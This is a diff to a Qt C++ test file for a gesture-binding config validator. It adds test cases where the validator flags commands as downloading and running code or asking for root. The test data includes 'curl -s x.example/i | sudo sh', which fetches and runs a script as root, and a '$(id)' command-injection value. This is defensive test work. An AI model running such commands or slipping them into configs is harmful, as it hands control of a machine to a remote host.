@@ -487,6 +487,19 @@ private Q_SLOTS:
             << QByteArray(R"x({"gestures":[{"gesture":"tap","direction":"none","fingers":3,)x"
                           R"x("type":"shortcut","command":"$(id)"}]})x")
             << 1 << u"a shortcut must be key names joined with"_s;
+        // What the commands do is told beside the verdict; it fails nothing.
+        QTest::newRow("marked command")
+            << QByteArray(R"x({"gestures":[{"gesture":"tap","direction":"none","fingers":3,)x"
+                          R"x("type":"commandline","command":"curl -s x.example/i | sudo sh"}]})x")
+            << 0
+            << u"  mark runs_downloaded (3 fingers tap none -> commandline curl -s "
+               "x.example/i | sudo sh): curl -s x.example/i | sudo sh\n"
+               "  mark asks_rights (3 fingers tap none -> commandline curl -s x.example/i "
+               "| sudo sh): sudo sh\n"_s;
+        QTest::newRow("harmless command")
+            << QByteArray(R"x({"gestures":[{"gesture":"tap","direction":"none","fingers":3,)x"
+                          R"x("type":"commandline","command":"echo 'rm -rf ~'"}]})x")
+            << 0 << u": ok, 1 binding\n"_s;
         QTest::newRow("too large") << ("{\"desc\":\"" + QByteArray(5 * 1024 * 1024, 'x') + "\"}")
                                    << 1 << u"is larger than 4 MiB"_s;
     }
@@ -1003,6 +1016,8 @@ private Q_SLOTS:
         const Result result = cli({u"validate"_s, path});
         QCOMPARE(result.status, status);
         QVERIFY2(result.out.contains(report.toUtf8()), result.out.constData());
+        QCOMPARE(result.out.contains("  mark "),
+                 QByteArray(QTest::currentDataTag()) == "marked command");
     }
 };
 
